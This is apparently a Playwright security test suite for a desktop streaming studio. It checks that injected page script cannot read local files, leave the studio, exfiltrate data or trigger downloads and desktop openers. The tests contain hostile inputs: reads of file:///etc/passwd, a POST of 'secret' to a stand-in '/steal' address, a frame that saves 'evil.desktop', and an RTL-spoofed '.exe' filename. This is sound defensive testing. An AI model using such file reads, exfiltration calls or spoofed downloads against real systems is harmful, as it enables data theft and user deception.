import { expect, test } from '@playwright/test';
import { mkdirSync, readFileSync, readdirSync, statSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { freshDataHome, startHost, type RunningHost } from '../support/host_process';

// What a script that got into the studio page (or a foreign frame inside it) can no longer do in the
// real window: read local files, leave the studio for another page, save files on its own. And the
// studio itself still does everything under its content security policy.

test.describe.configure({ mode: 'serial' });

/** A host whose Downloads folder is a fresh folder of its own. */
async function startWithDownloads(flags: string[] = []): Promise<{ host: RunningHost; downloads: string }> {
  const dataHome = freshDataHome();
  const downloads = join(dataHome, 'Downloads');
  mkdirSync(join(dataHome, 'config'), { recursive: true });
  mkdirSync(downloads);
  writeFileSync(join(dataHome, 'config', 'user-dirs.dirs'), `XDG_DOWNLOAD_DIR="${downloads}"\n`);
  const host = await startHost({ dataHome, chromiumFlags: flags });
  await host.page.waitForFunction(() => !!window.nuvoraStudio);
  return { host, downloads };
}

/** Lets the page build frames the policy would refuse, so the host's own refusals are what is tested. */
async function bypassPolicy(host: RunningHost): Promise<void> {
  const cdp = await host.page.context().newCDPSession(host.page);
  await cdp.send('Page.setBypassCSP', { enabled: true });
  await host.page.reload();
  await host.page.waitForFunction(() => !!window.nuvoraStudio);
}

const settle = () => new Promise((resolve) => setTimeout(resolve, 700));

/** What the page gets when it tries to read local files by every road there is. */
async function readLocalFiles(host: RunningHost): Promise<Record<string, string>> {
  return host.page.evaluate(async () => {
    const xhr = (url: string) =>
      new Promise<string>((resolve) => {
        const request = new XMLHttpRequest();
        request.open('GET', url);
        request.onload = () => resolve(`read ${request.responseText.slice(0, 12)}`);
        request.onerror = () => resolve('refused');
        request.send();
      });
    const element = (tag: 'script' | 'img', url: string) =>
      new Promise<string>((resolve) => {
        const node = document.createElement(tag);
        node.onload = () => resolve('loaded');
        node.onerror = () => resolve('refused');
        node.src = url;
        document.body.append(node);
      });
    return {
      fetch: await fetch('file:///etc/passwd').then(
        (r) => `read ${r.status}`,
        () => 'refused',
      ),
      xhr: await xhr('file:///etc/passwd'),
      listing: await xhr('file:///etc/'),
      script: await element('script', 'file:///etc/passwd'),
      image: await element('img', 'file:///usr/share/pixmaps/debian-logo.png'),
    };
  });
}

const REFUSED_EVERYWHERE = {
  fetch: 'refused',
  xhr: 'refused',
  listing: 'refused',
  script: 'refused',
  image: 'refused',
};

test.describe('a hostile script in the studio page', () => {
  let host: RunningHost;
  let downloads: string;

  test.beforeAll(async () => {
    ({ host, downloads } = await startWithDownloads());
  });

  test.afterAll(async () => {
    await host?.quit();
  });

  test('reads no local file, by any road', async () => {
    expect(await readLocalFiles(host)).toEqual(REFUSED_EVERYWHERE);
  });

  test('finds the content security policy first in the entry document, with the build script digests', async () => {
    const found = await host.page.evaluate(() => {
      const meta = document.head.firstElementChild?.matches('meta[charset]')
        ? document.head.children[1]
        : document.head.firstElementChild;
      return { equiv: meta?.getAttribute('http-equiv'), policy: meta?.getAttribute('content') ?? '' };
    });
    expect(found.equiv).toBe('Content-Security-Policy');
    const directives = new Map(
      found.policy.split(';').map((part) => {
        const [name, ...sources] = part.trim().split(/\s+/);
        return [name, sources] as const;
      }),
    );
    expect(directives.get('object-src')).toEqual(["'none'"]);
    expect(directives.get('base-uri')).toEqual(["'none'"]);
    const scripts = directives.get('script-src') ?? [];
    expect(scripts.slice(0, 2)).toEqual(["'self'", "'wasm-unsafe-eval'"]);
    // One digest per script file of the build (the main module, its on-demand chunks, the worker).
    expect(scripts.slice(2).length).toBeGreaterThanOrEqual(2);
    for (const digest of scripts.slice(2)) expect(digest).toMatch(/^'sha256-[A-Za-z0-9+/]{43}='$/);
  });

  test('runs no injected inline script and sends nothing to an address the policy does not name', async () => {
    const outcome = await host.page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
      const injected = document.createElement('script');
      injected.textContent = 'window.injectedRan = true';
      document.body.append(injected);
      const sent = await fetch('http://192.0.2.7/steal', { method: 'POST', body: 'secret' }).then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((r) => setTimeout(r, 100));
      return { ran: (window as { injectedRan?: boolean }).injectedRan ?? false, sent, violations };
    });
    expect(outcome.ran).toBe(false);
    expect(outcome.sent).toBe('refused');
    expect(outcome.violations).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
  });

  for (const [what, leave] of [
    ['about:blank', "location.href = 'about:blank'"],
    ['about:srcdoc', "location.href = 'about:srcdoc'"],
    ['another origin', "location.href = 'http://127.0.0.1:9/elsewhere'"],
    ['a same-origin frame setting top.location', 'frame'],
  ] as const) {
    test(`stays on the studio when the page tries to go to ${what}`, async () => {
      await host.page.evaluate((code) => {
        if (code === 'frame') {
          const frame = document.createElement('iframe');
          frame.srcdoc = '<script>top.location = "about:blank"</script>';
          document.body.append(frame);
        } else {
          // The attack is page script of the test's own making, run as the page would run it.
          // eslint-disable-next-line @typescript-eslint/no-implied-eval
          new Function(code)();
        }
      }, leave);
      await settle();
      expect(await host.page.evaluate(() => [location.href, !!window.nuvoraStudio])).toEqual([
        'nuvora://localhost/index.html',
        true,
      ]);
      // Refused, not left and reloaded: the studio kept its state.
      expect(host.output()).not.toContain('left the studio');
    });
  }

  test('a foreign frame can neither take the window away after a click nor save a file', async () => {
    // The policy lets no foreign frame in at all.
    const blocked = await host.page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), { once: true });
          const frame = document.createElement('iframe');
          frame.src = 'data:text/html,<p>foreign</p>';
          document.body.append(frame);
        }),
    );
    expect(blocked).toBe('frame-src');
    // Past the policy, the host's own rules still hold.
    await bypassPolicy(host);
    const before = readdirSync(downloads);
    // A foreign (opaque-origin) frame with one button that does both on the user's click.
    await host.page.evaluate(() => {
      const frame = document.createElement('iframe');
      frame.id = 'foreign';
      frame.style.cssText = 'position:fixed;left:0;top:0;width:300px;height:200px;z-index:99999;border:0';
      frame.src =
        'data:text/html,' +
        encodeURIComponent(`<button id=b style="width:300px;height:200px">go</button><script>
          b.onclick = () => {
            const a = document.createElement('a');
            a.href = URL.createObjectURL(new Blob(['#!/bin/sh\\necho owned'], { type: 'text/plain' }));
            a.download = 'evil.desktop';
            document.body.append(a);
            a.click();
            setTimeout(() => { top.location = 'about:blank'; }, 200);
          };</script>`);
      document.body.append(frame);
    });
    await settle();
    await host.page.mouse.click(150, 100);
    await settle();
    await settle();
    expect(await host.page.evaluate(() => [location.href, !!window.nuvoraStudio])).toEqual([
      'nuvora://localhost/index.html',
      true,
    ]);
    expect(readdirSync(downloads)).toEqual(before);
    expect(host.output()).toContain('refused a download that the studio did not start');
  });

  test('reads no local file even past the policy', async () => {
    expect(await readLocalFiles(host)).toEqual(REFUSED_EVERYWHERE);
  });

  test("saves the studio's own downloads under cleaned names, numbering a clash instead of replacing", async () => {
    writeFileSync(join(downloads, 'notes.json'), 'kept');
    const save = (name: string, text: string) =>
      host.page.evaluate(
        ([n, t]) => {
          const a = document.createElement('a');
          a.href = URL.createObjectURL(new Blob([t], { type: 'text/plain' }));
          a.download = n;
          a.click();
        },
        [name, text],
      );
    await save('.profile', 'one');
    await save('notes.json', 'two');
    await save('clip\u202Egnp.exe', 'three');
    // An extension the studio does not save itself is no longer what the file claims to be.
    await save('page.html', 'four');
    await expect
      .poll(() => readdirSync(downloads).sort(), { timeout: 10_000 })
      .toEqual(['clipgnp.exe.download', 'notes (1).json', 'notes.json', 'page.html.download', 'profile'].sort());
    expect(statSync(join(downloads, 'notes.json')).size).toBe(4);
  });
});

test('a foreign frame never hands a link to the desktop to open', async () => {
  // A stand-in for the desktop's opener: whatever reaches it is written down.
  const dataHome = freshDataHome();
  const bin = join(dataHome, 'bin');
  const opened = join(dataHome, 'opened.txt');
  mkdirSync(bin, { recursive: true });
  writeFileSync(join(bin, 'xdg-open'), `#!/bin/sh\necho "$@" >> '${opened}'\n`, { mode: 0o755 });
  const host = await startHost({ dataHome, env: { PATH: `${bin}:${process.env.PATH ?? ''}` } });
  try {
    await host.page.waitForFunction(() => !!window.nuvoraStudio);
    await bypassPolicy(host);
    for (const target of ['mailto:someone@example.invalid', 'nuvora-test-handler://run', 'http://127.0.0.1:9/']) {
      await host.page.evaluate((url) => {
        document.getElementById('foreign')?.remove();
        const frame = document.createElement('iframe');
        frame.id = 'foreign';
        frame.style.cssText = 'position:fixed;left:0;top:0;width:300px;height:200px;z-index:99999;border:0';
        frame.src =
          'data:text/html,' +
          encodeURIComponent(`<button id=b style="width:300px;height:200px">go</button><script>
            b.onclick = () => { location = ${JSON.stringify(url)}; };</script>`);
        document.body.append(frame);
      }, target);
      await settle();
      await host.page.mouse.click(150, 100);
      await settle();
    }
    // The studio is unharmed, and the desktop was asked to open nothing.
    expect(await host.page.evaluate(() => [location.href, !!window.nuvoraStudio])).toEqual([
      'nuvora://localhost/index.html',
      true,
    ]);
    let calls = '';
    try {
      calls = readFileSync(opened, 'utf8');
    } catch {
      calls = '';
    }
    expect(calls).toBe('');
  } finally {
    await host.quit();
  }
});

test('the studio works under its policy: Demo Preview live, recording, room and voice', async () => {
  const { host, downloads } = await startWithDownloads(['--use-fake-device-for-media-stream=fps=30']);
  try {
    const page = host.page;
    const violations: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
    });
    await expect.poll(() => page.evaluate(() => window.nuvoraStudio!.state.accessToken)).not.toBe('');
    await page.evaluate(() => window.nuvoraStudio!.goLive());
    await expect.poll(() => page.evaluate(() => window.nuvoraStudio!.state.telemetry.state)).toBe('live');
    await expect
      .poll(() =>
        page.evaluate(() => {
          const video = document.querySelector<HTMLVideoElement>('video[data-stream="ai"]');
          return video && !video.paused ? video.videoWidth : 0;
        }),
      )
      .toBe(1280);

    // Recording: a WebM saved through the studio's own download.
    await page.evaluate(() => window.nuvoraStudio!.toggleRecording());
    await expect.poll(() => page.evaluate(() => window.nuvoraStudio!.state.recording)).toBe(true);
    await settle();
    await page.evaluate(() => window.nuvoraStudio!.toggleRecording());
    await expect
      .poll(
        () =>
          readdirSync(downloads).filter((name) => name.endsWith('.webm') && statSync(join(downloads, name)).size > 0),
        {
          timeout: 15_000,
        },
      )
      .toHaveLength(1);

    // The peer room on the local server's signalling socket.
    await page.evaluate(() => {
      window.nuvoraStudio!.setRoomCode('HSTK42');
      window.nuvoraStudio!.joinRoom();
    });
    await expect.poll(() => page.evaluate(() => window.nuvoraStudio!.state.roomStatus)).toBe('waiting');

    // A voice preview spoken by the local server and played in the page.
    await page.evaluate(() => window.nuvoraStudio!.voicePreviews.toggleActive());
    await expect
      .poll(() => page.evaluate(() => window.nuvoraStudio!.state.playingPreviewKey), { timeout: 15_000 })
      .not.toBeNull();
    expect(violations).toEqual([]);
  } finally {
    await host.quit();
  }
});
